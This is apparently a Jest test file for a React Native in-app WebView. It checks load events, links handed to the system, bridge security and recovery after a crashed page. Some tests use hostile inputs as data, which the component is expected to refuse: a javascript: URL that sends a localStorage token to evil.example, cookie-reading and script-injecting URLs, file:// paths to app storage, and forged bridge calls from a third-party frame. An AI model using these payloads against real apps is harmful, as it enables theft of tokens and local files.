import { act, render } from '@testing-library/react-native';
import { Linking, Platform } from 'react-native';

import { setBuildSettingsForTests } from '../../common/config/build_settings';
import { Log } from '../log';
import {
  NATIVE_SEQUENCES,
  type NativePlatform,
  type NativeWebView,
  replay,
  webViewMock,
} from '../testing/web_view_mock';
import type { WebViewController } from '../web_view_types';
import { AppWebView, type AppWebViewProps } from './app_web_view';
import { navigationScript } from './page_bridge_script';

const HOME = 'https://h5.zavo.example/v301/?isApp=1&token=tok-5566';
const HOME_NEXT = 'https://h5.zavo.example/v301/orders?isApp=1';

let lines: string[];

beforeEach(() => {
  webViewMock.reset();
  setBuildSettingsForTests({ env: 'product', h5Server: 'https://h5.zavo.example' });
  lines = [];
  Log.setWriter((line) => lines.push(line));
});

afterEach(() => {
  setBuildSettingsForTests(null);
  Log.setWriter((line) => console.log(line));
});

type Event = [string, ...unknown[]];

function renderView(extra: Partial<AppWebViewProps> = {}) {
  const events: Event[] = [];
  const controllers: WebViewController[] = [];
  const props: AppWebViewProps = {
    initialUrl: HOME,
    onViewCreated: (controller) => {
      controllers.push(controller);
      controller.addHandler('versionToFlutter', () => ({ version: '1.0.0' }));
    },
    onLoadStart: (_c, url) => events.push(['start', url]),
    onLoadStop: (_c, url) => events.push(['stop', url]),
    onLoadError: (_c, url, code) => events.push(['error', url, code]),
    onHttpError: (_c, url, status) => events.push(['http', url, status]),
    onConsoleMessage: (_c, message) => events.push(['console', message]),
    ...extra,
  };
  const view = render(<AppWebView {...props} />);
  return { view, props, events, controllers };
}

function run(steps: Parameters<typeof replay>[1], view: NativeWebView = webViewMock.last()): void {
  act(() => replay(view, steps));
}

function linkingOpens(): jest.SpyInstance {
  return jest.spyOn(Linking, 'openURL').mockClear().mockResolvedValue(true);
}

async function callFromPage(view: NativeWebView, name: string): Promise<unknown> {
  let reply: unknown = 'no reply';
  await act(async () => {
    reply = await view.page().call(name);
  });
  return reply;
}

describe.each<NativePlatform>(['android', 'ios'])('AppWebView on %s', (platform) => {
  const sequences = NATIVE_SEQUENCES[platform];
  beforeEach(() => jest.replaceProperty(Platform, 'OS', platform));

  it('a full load reports one start and one stop, and its page answers through the bridge', async () => {
    const { events } = renderView();
    run(sequences.fullLoad(HOME));
    expect(events).toEqual([
      ['start', HOME],
      ['stop', HOME],
    ]);
    await expect(callFromPage(webViewMock.last(), 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
  });

  it.each(['inPageHistoryChange', 'fragmentChange'] as const)(
    'an in-page change (%s) is no page load; the history still moves',
    async (name) => {
      const { events, controllers } = renderView();
      run(sequences.fullLoad(HOME));
      events.length = 0;
      run(sequences[name](`${HOME}#/orders`));
      expect(events).toEqual([]);
      // iOS reports nothing after a fragment link's start, so its history is known only later.
      if (platform === 'android' || name === 'inPageHistoryChange') {
        await expect(controllers[0]?.canGoBack()).resolves.toBe(true);
      }
      await expect(callFromPage(webViewMock.last(), 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
    },
  );

  it("a load error keeps the view's page in place of the library's error view", () => {
    const { events } = renderView();
    run(sequences.loadError(HOME));
    expect(events.filter(([kind]) => kind === 'error')).toEqual([['error', HOME, platform === 'ios' ? -1003 : -2]]);
    expect(webViewMock.last().showsLibraryErrorView).toBe(false);
  });

  it('an HTTP error is reported with its status', () => {
    const { events } = renderView();
    run(sequences.httpError(HOME));
    expect(events).toContainEqual(['http', HOME, 502]);
  });

  it('a cancelled navigation is no page load, and leaves the page shown answering', async () => {
    const { events } = renderView();
    run(sequences.fullLoad(HOME));
    events.length = 0;
    run(sequences.cancelledNavigation('https://evil.example/'));
    expect(events.filter(([kind]) => kind === 'start')).toEqual([]);
    await expect(callFromPage(webViewMock.last(), 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
  });

  it('a load whose progress reaches 1 without a finish has stopped there', () => {
    const { events } = renderView();
    run(sequences.routeChangeWithoutFinish(HOME, HOME_NEXT));
    expect(events.filter(([kind]) => kind === 'stop')).toEqual([['stop', HOME_NEXT]]);
    expect(events.at(-1)).toEqual(['stop', HOME_NEXT]);
  });

  const APP_LINKS = ['tel:95500', 'weixin://dl/business/?t=abc'].flatMap((address) =>
    (['link', 'blankTargetLink', 'windowOpen'] as const).map((kind) => [address, kind] as const),
  );

  it.each(APP_LINKS)(
    'a %s reached by a %s goes to the system once: no load event, the page stays and answers',
    async (address, kind) => {
      const openUrl = linkingOpens();
      const { events } = renderView();
      const view = webViewMock.last();
      run(sequences.fullLoad(HOME));
      const shown = view.page();
      events.length = 0;
      run(sequences[kind](address));
      expect(events).toEqual([]);
      expect(openUrl.mock.calls).toEqual([[address]]);
      expect(view.pageNavigations).toEqual([]);
      expect(view.page()).toBe(shown);
      expect(view.showsLibraryErrorView).toBe(false);
      await expect(callFromPage(view, 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
    },
  );

  it('a link the system cannot open is logged without its token, and nothing else happens', async () => {
    jest.spyOn(Linking, 'openURL').mockClear().mockRejectedValue(new Error('No Activity found'));
    const { events } = renderView();
    run(sequences.fullLoad(HOME));
    events.length = 0;
    run(sequences.link('alipays://platformapi/startapp?token=tok-5566'));
    await act(async () => {
      for (let i = 0; i < 5; i += 1) await Promise.resolve();
    });
    expect(events).toEqual([]);
    const failure = lines.filter((line) => line.startsWith('web view: the system could not open'));
    expect(failure).toHaveLength(1);
    expect(failure[0]).toContain('"alipays://platformapi/startapp?token="');
    expect(failure[0]).toContain('No Activity found');
    expect(lines.join('\n')).not.toContain('tok-5566');
  });

  it.each(['blankTargetLink', 'windowOpen'] as const)('a new window (%s) loads its address in this view', (kind) => {
    const openUrl = linkingOpens();
    renderView();
    const view = webViewMock.last();
    run(sequences.fullLoad(HOME));
    run(sequences[kind](HOME_NEXT));
    expect(view.pageNavigations).toEqual([HOME_NEXT]);
    expect(view.systemBrowser).toEqual([]);
    expect(openUrl).not.toHaveBeenCalled();
  });

  it.each(['javascript:alert(document.cookie)', 'about:blank', '', 'file:///data/data/app/store.xml', 'data:,x'])(
    'a new window for "%s" opens nothing',
    (address) => {
      const openUrl = linkingOpens();
      const { events } = renderView();
      const view = webViewMock.last();
      run(sequences.fullLoad(HOME));
      events.length = 0;
      run(sequences.windowOpen(address));
      run(sequences.blankTargetLink(address));
      expect(view.pageNavigations).toEqual([]);
      expect(view.systemBrowser).toEqual([]);
      expect(view.injectedScripts).toEqual([]);
      expect(openUrl).not.toHaveBeenCalled();
      expect(events).toEqual([]);
    },
  );

  it('a page whose before-content script did not run gets the bridge and its ready event at the finish', async () => {
    renderView();
    const view = webViewMock.last();
    const heard: string[] = [];
    act(() => {
      let listening = false;
      for (const step of sequences.beforeContentMissed(HOME)) {
        step(view);
        // The page's own script, running before the view's finish, listens for the bridge.
        if (!listening && view.document) {
          view.page().window.addEventListener('ZavoBridgeReady', () => heard.push('ready'));
          listening = true;
        }
      }
    });
    expect(heard).toEqual(['ready']);
    await expect(callFromPage(view, 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
  });

  it('a gone page process brings the same address back in a new view with new handlers', async () => {
    const { controllers, events } = renderView();
    run(sequences.fullLoad(HOME));
    run(sequences.inPageHistoryChange(HOME_NEXT));
    const gone = webViewMock.last();
    run(sequences.processGone());

    expect(webViewMock.instances).toHaveLength(2);
    const rebuilt = webViewMock.last();
    expect(rebuilt).not.toBe(gone);
    expect(gone.mounted).toBe(false);
    expect(rebuilt.props.source).toEqual({ uri: HOME_NEXT });
    expect(controllers).toHaveLength(2);
    expect(lines).toContain(`web view: the page's process is gone; reloading ${HOME_NEXT}`);

    events.length = 0;
    run(sequences.fullLoad(HOME_NEXT), rebuilt);
    expect(events).toEqual([
      ['start', HOME_NEXT],
      ['stop', HOME_NEXT],
    ]);
    await expect(callFromPage(rebuilt, 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
    // The old controller's view is gone: it does nothing.
    await controllers[0]?.loadUrl(HOME);
    expect(gone.injectedScripts).toEqual([]);
  });

  it('a frame of another site gets null for every call, whatever sender the platform reports', async () => {
    const handler = jest.fn(() => ({ version: '1.0.0' }));
    renderView({ onViewCreated: (controller) => controller.addHandler('versionToFlutter', handler) });
    const view = webViewMock.last();
    view.webMessageListener = false;
    run(sequences.fullLoad(HOME));
    const frame = view.addFrame('https://ads.example/frame.html');
    const call = JSON.stringify({ __zavoBridge: 'call', id: 'f.1', name: 'versionToFlutter', args: '[]' });
    await act(async () => {
      frame.post(call);
      frame.post(JSON.stringify({ __zavoBridge: 'console', level: 'log', message: 'forged' }));
      for (let i = 0; i < 10; i += 1) await Promise.resolve();
    });
    expect(handler).not.toHaveBeenCalled();
    expect(view.injectedScripts.some((script) => script.includes('f.1') && script.includes('\\"reply\\":null'))).toBe(
      true,
    );
  });
});

describe('AppWebView on Android, when its navigation decision comes after the WebView stopped waiting', () => {
  const TEL = 'tel:95500';
  const android = NATIVE_SEQUENCES.android;

  beforeEach(() => {
    jest.useFakeTimers();
    jest.replaceProperty(Platform, 'OS', 'android');
  });
  afterEach(() => jest.useRealTimers());

  function clock(ms: number): void {
    act(() => jest.advanceTimersByTime(ms));
  }

  it("a tel: link: the error page of the WebView's own load is no failure, and one step back shows the page again", async () => {
    const openUrl = linkingOpens();
    const { events, controllers } = renderView();
    const view = webViewMock.last();
    run(android.fullLoad(HOME));
    run(android.fullLoad(HOME_NEXT));
    events.length = 0;
    run(android.linkWhileJavaScriptBusy(TEL, 400));
    // The WebView went ahead: its error page has replaced the document; the app has heard nothing yet.
    expect(view.url).toBe(TEL);
    expect(events).toEqual([]);

    clock(400);
    expect(openUrl.mock.calls).toEqual([[TEL]]);
    expect(view.goBackCalls).toBe(1);
    clock(10);
    expect(events).toEqual([
      ['start', HOME_NEXT],
      ['stop', HOME_NEXT],
    ]);
    expect(view.url).toBe(HOME_NEXT);
    expect(openUrl).toHaveBeenCalledTimes(1);
    await expect(callFromPage(view, 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
    // The history is the one before the tap: one step back is the first page.
    await expect(controllers[0]?.canGoBack()).resolves.toBe(true);
  });

  it('an error page that took the place of the only page: the page comes back in a new view at its address', async () => {
    const openUrl = linkingOpens();
    const { events, controllers } = renderView();
    const first = webViewMock.last();
    run(android.fullLoad(HOME));
    events.length = 0;
    // The page replaces itself with the app's address (`location.replace`).
    act(() => {
      first.javaScriptBusyFor(400);
      expect(first.androidShouldOverrideUrlLoading(TEL)).toBe(true);
      first.androidPageStartedBeforeError();
      first.androidReceivedError(TEL, -10, 'net::ERR_UNKNOWN_URL_SCHEME');
      first.androidPageFinished(TEL);
      first.androidErrorPageCommitted(TEL, true);
    });
    clock(400);
    expect(openUrl.mock.calls).toEqual([[TEL]]);
    expect(first.goBackCalls).toBe(0);
    const reopened = webViewMock.last();
    expect(reopened).not.toBe(first);
    expect(reopened.props.source).toEqual({ uri: HOME });
    expect(controllers).toHaveLength(2);
    run(android.fullLoad(HOME), reopened);
    expect(events).toEqual([
      ['start', HOME],
      ['stop', HOME],
    ]);
    await expect(callFromPage(reopened, 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
  });

  it('a real load error after a late hand-off is still reported', () => {
    linkingOpens();
    const { events } = renderView();
    const view = webViewMock.last();
    run(android.fullLoad(HOME));
    run(android.linkWhileJavaScriptBusy(TEL, 400));
    clock(400);
    clock(10);
    events.length = 0;
    run(android.loadError(HOME_NEXT), view);
    expect(events.filter(([kind]) => kind === 'error')).toEqual([['error', HOME_NEXT, -2]]);
  });
});

describe('AppWebView', () => {
  it("leaves a frame's own navigation to another scheme to the frame (iOS tells frames apart)", () => {
    jest.replaceProperty(Platform, 'OS', 'ios');
    const openUrl = linkingOpens();
    const { events } = renderView();
    const view = webViewMock.last();
    run(NATIVE_SEQUENCES.ios.fullLoad(HOME));
    events.length = 0;
    let goesOn = false;
    act(() => {
      goesOn = view.iosDecidePolicyForNavigationAction('weixin://frame', 'other', 'subframe');
    });
    expect(goesOn).toBe(true);
    expect(openUrl).not.toHaveBeenCalled();
    expect(events).toEqual([]);
  });

  it('creates one controller per view: rebuilds keep it, a new key makes a new one', () => {
    const { view, props, controllers } = renderView();
    view.rerender(<AppWebView {...props} style={{ flex: 1 }} />);
    expect(controllers).toHaveLength(1);
    view.rerender(<AppWebView key="reloaded" {...props} />);
    expect(controllers).toHaveLength(2);
    expect(controllers[1]).not.toBe(controllers[0]);
  });

  it('gives every view its own page script, before the content and again at the finish', () => {
    renderView({ dragRecognizers: true });
    renderView();
    const [first, second] = webViewMock.instances;
    expect(first?.props).toMatchObject({
      source: { uri: HOME },
      allowFileAccessFromFileURLs: false,
      showsHorizontalScrollIndicator: false,
      showsVerticalScrollIndicator: false,
      mediaPlaybackRequiresUserAction: false,
      allowsInlineMediaPlayback: true,
      nestedScrollEnabled: true,
    });
    expect(first?.props.injectedJavaScript).toBe(first?.props.injectedJavaScriptBeforeContentLoaded);
    expect(first?.props.injectedJavaScript).not.toBe(second?.props.injectedJavaScript);
  });

  it.each([
    'javascript:fetch("https://evil.example/?"+localStorage.token)',
    'file:///data/data/com.zavo.app/shared_prefs/store.xml',
    'data:text/html,<script>alert(1)</script>',
  ])('opens nothing for %s', (address) => {
    renderView({ initialUrl: address });
    expect(webViewMock.last().props.source).toEqual({ uri: 'about:blank' });
    expect(lines.filter((line) => line.startsWith('web view: refused to load'))).toHaveLength(1);
  });

  it("loads addresses through the page and goes back by the view's history", async () => {
    const { controllers } = renderView();
    const view = webViewMock.last();
    run(NATIVE_SEQUENCES.android.fullLoad(HOME));
    run(NATIVE_SEQUENCES.android.fullLoad(HOME_NEXT));
    const controller = controllers[0] as WebViewController;
    await expect(controller.canGoBack()).resolves.toBe(true);
    await controller.goBack();
    await controller.loadUrl(`${HOME}&again`);
    await controller.loadUrl('javascript:alert(1)');
    expect(view.goBackCalls).toBe(1);
    expect(view.injectedScripts).toEqual([navigationScript(`${HOME}&again`)]);
  });

  it('a page the app itself opened outside its hosts keeps the bridge; the next host it moves to does not', async () => {
    const outside = 'https://kf.partner.example/chat?room=7';
    renderView({ initialUrl: outside });
    const view = webViewMock.last();
    run(NATIVE_SEQUENCES.android.fullLoad(outside));
    await expect(callFromPage(view, 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
    run(NATIVE_SEQUENCES.android.fullLoad('https://tracker.example/landing'));
    await expect(callFromPage(view, 'versionToFlutter')).resolves.toBeNull();
  });

  it('does nothing through a controller whose view is gone', async () => {
    const { view, controllers, events } = renderView();
    const instance = webViewMock.last();
    run(NATIVE_SEQUENCES.android.fullLoad(HOME));
    events.length = 0;
    const page = instance.page();
    view.unmount();
    const controller = controllers[0] as WebViewController;
    await controller.goBack();
    await controller.loadUrl(HOME);
    await expect(controller.evaluateScript('toScript_goBack()')).resolves.toBeNull();
    let settled = false;
    void page.call('versionToFlutter').then(() => {
      settled = true;
    });
    await act(async () => {
      for (let i = 0; i < 10; i += 1) await Promise.resolve();
    });
    expect(settled).toBe(false);
    expect(instance.goBackCalls).toBe(0);
    expect(instance.injectedScripts).toEqual([]);
    expect(events).toEqual([]);
  });
});
